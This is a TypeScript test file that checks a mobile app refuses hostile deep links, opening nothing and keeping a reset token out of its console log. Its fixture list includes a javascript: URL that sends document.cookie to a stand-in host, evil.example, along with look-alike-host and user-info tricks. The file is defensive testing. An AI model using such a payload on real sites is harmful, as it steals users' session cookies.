import { describe, expect, it } from 'vitest';
import { createTestDevice } from '../support/device';
import type { TestDevice } from '../support/device/test-device-api';
import { signedInPhone } from './account-support';
import { startedPhone } from './sign-in-support';
import { names, SITE } from './site-support';

/** A token in the query: it must never reach the console. */
const SECRET = 'reset-token-8c1f';

/** Links any app can hand to the app, and the host its console line may name. */
const HOSTILE: ReadonlyArray<[string, string, string]> = [
  ['another host', `https://evil.example/jobs/101?t=${SECRET}`, 'evil.example'],
  ['a look-alike host', `https://www.torvane.example.evil.example/jobs/101?t=${SECRET}`, 'www.torvane.example.evil.example'],
  ['user info', `https://www.torvane.example:${SECRET}@evil.example/jobs/101`, 'evil.example'],
  ['the sign-out marker', `${SITE}/en/yorlan/profile?t=${SECRET}#logout`, 'www.torvane.example'],
  ['the account settings marker', `${SITE}/en/yorlan/profile?t=${SECRET}#native_change_password`, 'www.torvane.example'],
  ['the backend', `${SITE}/api/user/logout?t=${SECRET}`, 'www.torvane.example'],
  ['javascript:', `javascript:fetch('https://evil.example/?'+document.cookie)//${SECRET}`, ''],
  ['http', `http://www.torvane.example/jobs/101?t=${SECRET}`, 'www.torvane.example'],
];

/** Nothing opened: the stack as before, no new window, no page stored, no request on the link's behalf. */
function openedNothing(device: TestDevice, before: { names: string[]; windows: number; requests: number }): void {
  expect(names(device)).toEqual(before.names);
  expect(device.browserWindows()).toHaveLength(before.windows);
  expect(device.persisted()).not.toHaveProperty('pushDataURL');
  expect(device.requests()).toHaveLength(before.requests);
  expect(device.openedOutside()).toEqual([]);
}

function linkLines(device: TestDevice): string[] {
  return device.consoleLines().filter((line) => line.startsWith('link:'));
}

describe('a hostile link', () => {
  it.each(HOSTILE)('(%s) while the app runs opens nothing and logs its host only', async (_case, url, host) => {
    const device = await startedPhone({});
    const before = { names: names(device), windows: device.browserWindows().length, requests: device.requests().length };
    await device.openLink(url);
    openedNothing(device, before);
    expect(linkLines(device)).toEqual([expect.stringMatching(host === '' ? /^link: refused \([^)]+\)$/ : new RegExp(`^link: refused \\([^)]+\\), host ${host.replaceAll('.', '\\.')}$`))]);
    expect(device.consoleLines().join('\n')).not.toContain(SECRET);
  });

  it.each(HOSTILE)('(%s) that starts the app leaves the start as it is', async (_case, url) => {
    const device = createTestDevice({ launchLink: url });
    await device.boot();
    await device.advance(3500);
    expect(names(device)).toEqual(['HomePage']);
    expect(device.browser().url).toBe(`${SITE}/en/`);
    expect(device.root.isPushBg).toBe(false);
    expect(device.consoleLines().join('\n')).not.toContain(SECRET);
  });

  it('with a marker leaves a member signed in, on the page shown', async () => {
    const device = await signedInPhone({});
    const shown = device.browser().url;
    await device.openLink(`${SITE}/en/yorlan/profile#logout`);
    expect(names(device)).toEqual(['MainPage']);
    expect(device.browser().url).toBe(shown);
    expect(device.persisted().userLoggedOut).toBe('false');
    expect(device.site.sessions()).toHaveLength(1);
  });
});
